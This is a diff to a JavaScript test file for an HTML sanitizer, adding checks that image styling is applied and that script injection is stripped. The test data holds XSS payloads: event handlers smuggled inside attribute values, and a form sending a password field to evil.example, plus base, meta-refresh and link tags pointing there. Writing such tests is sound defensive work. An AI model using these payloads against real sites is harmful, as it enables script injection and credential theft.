@@ -19,9 +19,46 @@ describe('sanitizeHtml and htmlParser', () => {
 
   it('keeps ordinary rich text and fits pictures', () => {
     expect(sanitizeHtml('<p><b>粗</b><a href="https://a.example/x">链接</a></p>')).toBe('<p><b>粗</b><a href="https://a.example/x">链接</a></p>')
-    expect(htmlParser('<img src="a.png" onerror="x()">')).toBe('<img style="max-width:100%;height:auto;display:block;" src="a.png">')
+    expect(htmlParser('<img src="a.png" onerror="x()">')).toBe('<img src="a.png" style="max-width:100%;height:auto;display:block;">')
+    expect(htmlParser('<img style="border:1px solid" src="b.png">')).toBe('<img style="max-width:100%;height:auto;display:block;border:1px solid" src="b.png">')
     expect(htmlParser(null)).toBe('')
+    expect(htmlParser('<p>说明</p><img src="c.png">')).toBe('<p>说明</p><img src="c.png" style="max-width:100%;height:auto;display:block;">')
+    // the sanitiser alone leaves pictures as they are
+    expect(sanitizeHtml('<img src="a.png">')).toBe('<img src="a.png">')
   })
+
+  // markup that reads as harmless text inside an attribute must stay text, whatever the DOM's
+  // serialiser does with "<" in attribute values (happy-dom, like older phone engines, keeps it)
+  it.each([
+    ['<details open title="<img ontoggle=alert(1)>">x</details>'],
+    ['<p title="<img src=x onerror=alert(1)>">x</p>'],
+    ['<a title=\'<img style="" onerror=alert(1)>\'>x</a>'],
+  ])('%s gains no live handler on its way to the screen', (input) => {
+    for (const out of [sanitizeHtml(input), htmlParser(input)]) {
+      const host = document.createElement('div')
+      host.innerHTML = out
+      const handlers = [...host.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => a.name)).filter((n) => n.startsWith('on'))
+      expect(handlers).toEqual([])
+    }
+  })
+
+  it.each([
+    ['<form action="https://evil.example/steal"><input name="pw"><button>登录</button></form>ok', '登录ok'],
+    ['<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
+    ['<button formaction="https://evil.example">x</button>', 'x'],
+    // the node right after a removed one is checked too
+    ['<object></object><script>alert(1)</script>ok', 'ok'],
+    ['<style></style><img src="x" onerror="alert(1)">', '<img src="x">'],
+    ['<iframe></iframe><iframe srcdoc="x"></iframe><object></object><object></object><svg onload="alert(1)"></svg>', '<svg></svg>'],
+    ['<base href="https://evil.example/">ok', 'ok'],
+    ['<meta http-equiv="refresh" content="0;url=https://evil.example">ok', 'ok'],
+    ['<link rel="stylesheet" href="https://evil.example/x.css">ok', 'ok'],
+    ['<object data="x.swf"></object><embed src="x.swf">ok', 'ok'],
+    ['<div data-x="1" srcdoc="<b>x</b>">ok</div>', '<div>ok</div>'],
+  ])('%s is stripped to %s', (input, out) => {
+    expect(sanitizeHtml(input)).toBe(out)
+  })
+
 })
 
 describe('formChecker', () => {
